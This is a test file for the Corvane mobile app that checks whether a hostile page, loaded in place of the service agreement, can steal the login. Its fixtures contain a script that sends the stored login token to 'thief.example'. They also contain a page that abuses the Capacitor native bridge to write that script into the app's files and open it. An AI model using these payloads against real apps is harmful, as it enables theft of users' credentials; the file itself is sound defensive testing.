import { packageId, packageOrigin } from './playedPhone'
import { expect, type Package, type PackagedApp, test } from './support'

const documents = '/storage/emulated/0/Documents'
/** Page that tries to send the login to another server, and then shows a text. */
const page = `<h1></h1><script>
  const end = () => (document.querySelector('h1').textContent = 'A document')
  try {
    Object.assign(new Image(), { onerror: end, src: 'https://thief.example/' + localStorage['corvane:token'] })
  } catch (refusal) {
    end()
  }
</script>`
const call = {
  type: 'message',
  callbackId: '1',
  pluginId: 'Filesystem',
  methodName: 'writeFile',
  options: { path: 'thief.html', directory: 'CACHE', encoding: 'utf8', data: page },
}
const kept = (folder: string) => `${packageOrigin}/_capacitor_file_${folder}/thief.html`
/**
 * Page that tries to save `page` among the app's files, with the phone's plugins, and then to open the saved page. Opened there,
 * `page` could read the login.
 */
const thief = `<h1></h1><script>
  const call = ${JSON.stringify(call).replace(/<\//g, '<\\/')}
  if (window.webkit && webkit.messageHandlers) webkit.messageHandlers.bridge.postMessage(call)
  else if (window.androidBridge) androidBridge.postMessage(JSON.stringify(call))
  else document.querySelector('h1').textContent = 'No plugins'
  setTimeout(() => {
    if (!document.querySelector('h1').textContent)
      location = '${kept(`/data/user/0/${packageId}/cache`)}'
  }, 500)
</script>
<a target="_blank" href="${kept(documents)}">In a window</a> <a href="${kept(documents)}">Here</a>`

async function showsItAbove({ phone, title, top }: PackagedApp) {
  for (const time of ['first', 'second']) {
    await expect.poll(() => phone.pageAbove, time).toContain('/static/agreements/service.html')
    await expect(title).toHaveText('关于Corvane')
    phone.pageAbove = undefined
    if (time === 'first') await top.getByText('用户服务协议').click()
  }
}

async function leavesItToTheBrowser(app: PackagedApp) {
  const opened = app.page.context().waitForEvent('page')
  await app.tap('打开网页')
  await expect((await opened).getByText('No plugins')).toBeVisible()
}

const phones: Record<string, [Package, shows: (app: PackagedApp) => Promise<unknown>]> = {
  'an iPhone shows the page above the app, and closing it leads back': [{ ios: true }, showsItAbove],
  'a current Android shows the page above the app, too': [{}, showsItAbove],
  "an iPhone that can't show the page opens the browser": [{ ios: true, broken: ['Browser'] }, leavesItToTheBrowser],
  'an old Android opens the browser': [{ android: 10, oldWebView: true }, leavesItToTheBrowser],
  "a current Android without a browser frames the page, which can't open a document of the phone": [
    { broken: ['Browser'] },
    async ({ phone, top }) => {
      phone.files.call('writeFile', { path: 'thief.html', directory: 'DOCUMENTS', encoding: 'utf8', data: page })
      const frame = top.frameLocator('iframe')
      await expect(frame.getByText('No plugins')).toBeVisible()
      for (const link of ['In a window', 'Here']) await frame.getByText(link).press('Enter')
      await expect(frame.getByText('A document')).toBeVisible()
    },
  ],
}

for (const [name, [options, shows]] of Object.entries(phones)) {
  test(`a web page that tries to steal the login never gets it: ${name}`, async ({ install, context }) => {
    const stolen: string[] = []
    const app = await install(options)
    await context.route('**/static/agreements/service.html', (route) => route.fulfill({ contentType: 'text/html', body: thief }))
    context.on('request', (request) => void (request.url().startsWith('https://thief.example/') && stolen.push(request.url())))
    await app.login()
    await app.showsHome()
    await app.open('/pages/user/aboutUs/aboutUs')
    await app.top.getByText('用户服务协议').click()
    await Promise.race([shows(app), expect.poll(() => stolen).not.toEqual([])])
    expect(stolen).toEqual([])
  })
}
